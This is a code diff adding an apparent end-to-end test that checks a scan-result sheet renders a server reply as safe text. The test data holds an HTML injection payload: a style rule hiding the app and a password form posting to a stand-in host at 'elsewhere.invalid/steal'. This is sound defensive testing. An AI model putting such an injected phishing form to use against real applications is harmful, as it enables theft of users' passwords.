@@ -271,6 +271,35 @@ describe('server-defined scan page', () => {
     await app.context.close();
   });
 
+  it('an answer with a style sheet, a password form and links shows as text: the app stays, asks for nothing and cannot be led away', async () => {
+    const sendUrl = `${e2e.backend.url}scan/send`;
+    await e2e.backend.answer({
+      path: 'api/dynMenu/',
+      json: [{ Public: '1', ScanData: '2', Name: 'Send asset', apiCheck: '', LinkOpen: sendUrl, LOG: '' }],
+    });
+    const app = await e2e.openApp({ browser: cameras.valid!, viewport: { width: 360, height: 640 }, hasTouch: true });
+    const { page } = app;
+    const answer =
+      'Recorded<style>ion-app { visibility: hidden }</style>' +
+      '<form action="https://elsewhere.invalid/steal" method="post"><input type="password" name="p"><button>OK</button></form>' +
+      '<a href="https://elsewhere.invalid/a">details</a><map name="m"><area href="https://elsewhere.invalid/b" shape="default"></map>';
+    await page.route(`${sendUrl}**`, (route) => route.fulfill({ status: 200, contentType: 'application/text; charset=utf-8', body: answer }));
+    await signIn(page);
+    await chooseEntry(page, 'personalData', 0);
+    const sheet = page.locator('ion-modal.qr-result-sheet [data-testid="scan-result"] .qr-result-sheet__text');
+    await sheet.waitFor();
+    expect(await sheet.textContent()).toContain('Recorded');
+    expect(await sheet.locator('style, form, input, button').count()).toBe(0);
+    expect(await page.evaluate(() => getComputedStyle(document.querySelector('ion-app')!).visibility)).toBe('visible');
+    for (const link of await sheet.locator('a[href], area[href]').all()) {
+      expect(await link.getAttribute('target')).toBe('_blank');
+      expect(await link.getAttribute('rel')).toBe('noopener noreferrer');
+    }
+    expect(await sheet.locator('a[href], area[href]').count()).toBe(2);
+    expect(app.pageErrors).toEqual([]);
+    await app.context.close();
+  });
+
   it('without a camera still offers its back button to the home screen; the system back action closes it', async () => {
     const app = await openAssetScan(e2e.browser);
     const { page } = app;
